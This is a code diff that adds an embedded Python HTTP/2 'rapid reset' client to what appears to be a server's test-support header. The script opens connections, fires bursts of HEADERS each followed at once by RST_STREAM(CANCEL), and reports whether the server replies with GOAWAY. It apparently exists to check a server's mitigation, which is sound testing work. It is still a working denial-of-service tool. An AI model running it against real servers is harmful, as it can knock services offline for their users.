@@ -103,6 +103,77 @@ print(' '.join('%s=%d' % kv for kv in sorted(counts.items())), flush=True)
 time.sleep(hold)
 )PY";
 
+// A rapid-reset client, argv: host, port, streams, seconds, path, and optionally connections
+// (1). Over a TCP connection it sends HEADERS and at once RST_STREAM(CANCEL) for each stream,
+// in bursts, until it has sent them all, the time is up, or the server sends GOAWAY; then it
+// reads what is left, and starts the next connection while time is left. Prints per connection
+//   sent=N goaway=CODE
+// with CODE the GOAWAY's error code (11: ENHANCE_YOUR_CALM), or -1 when none came.
+inline constexpr const char* kH2RapidResetScript = R"PY(
+import socket, sys, time, select, struct
+import h2.connection, h2.config, h2.errors
+host, port, total, secs, path = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), float(sys.argv[4]), sys.argv[5]
+nconn = int(sys.argv[6]) if len(sys.argv) > 6 else 1
+hdrs = [(':method', 'GET'), (':path', path), (':scheme', 'http'), (':authority', 'peer')]
+deadline = time.time() + secs
+def one():
+    s = socket.create_connection((host, port), timeout=5)
+    c = h2.connection.H2Connection(h2.config.H2Configuration(client_side=True, header_encoding='utf-8'))
+    c.initiate_connection()
+    s.sendall(c.data_to_send())
+    st = {'buf': b'', 'goaway': -1, 'closed': False}
+    def pump(wait):
+        # Reads what the server sent, frame by frame: SETTINGS are acknowledged, GOAWAY noted.
+        while not st['closed'] and select.select([s], [], [], wait)[0]:
+            wait = 0
+            try:
+                data = s.recv(65536)
+            except OSError:
+                data = b''
+            if not data:
+                st['closed'] = True
+                return
+            buf = st['buf'] + data
+            while len(buf) >= 9:
+                n = int.from_bytes(buf[:3], 'big')
+                if len(buf) < 9 + n:
+                    break
+                typ, flags, payload = buf[3], buf[4], buf[9:9 + n]
+                buf = buf[9 + n:]
+                if typ == 4 and not flags & 1:
+                    s.sendall(b'\x00\x00\x00\x04\x01\x00\x00\x00\x00')
+                elif typ == 7 and n >= 8:
+                    st['goaway'] = struct.unpack('>I', payload[4:8])[0]
+            st['buf'] = buf
+    sent = 0
+    try:
+        while sent < total and time.time() < deadline and st['goaway'] < 0 and not st['closed']:
+            for _ in range(min(50, total - sent)):
+                sid = c.get_next_available_stream_id()
+                c.send_headers(sid, hdrs, end_stream=True)
+                c.reset_stream(sid, h2.errors.ErrorCodes.CANCEL)
+                sent += 1
+            s.sendall(c.data_to_send())
+            pump(0)
+    except OSError:
+        pass
+    end = time.time() + 3
+    while st['goaway'] < 0 and not st['closed'] and time.time() < end:
+        pump(0.1)
+    s.close()
+    print('sent=%d goaway=%d' % (sent, st['goaway']), flush=True)
+for i in range(nconn):
+    if i > 0 and time.time() >= deadline:
+        break
+    one()
+)PY";
+
+// A shell command running the rapid-reset script with args (as above).
+inline std::string H2RapidResetCommand(const std::string& args) {
+  setenv("LK_H2_RESET_PY", kH2RapidResetScript, 1);
+  return "/usr/bin/python3 -c 'import os; exec(os.environ[\"LK_H2_RESET_PY\"])' " + args;
+}
+
 // A shell command running the script with args (as above); the script travels in the
 // environment, which setpriv and timeout pass on.
 inline std::string H2StreamsCommand(const std::string& args) {
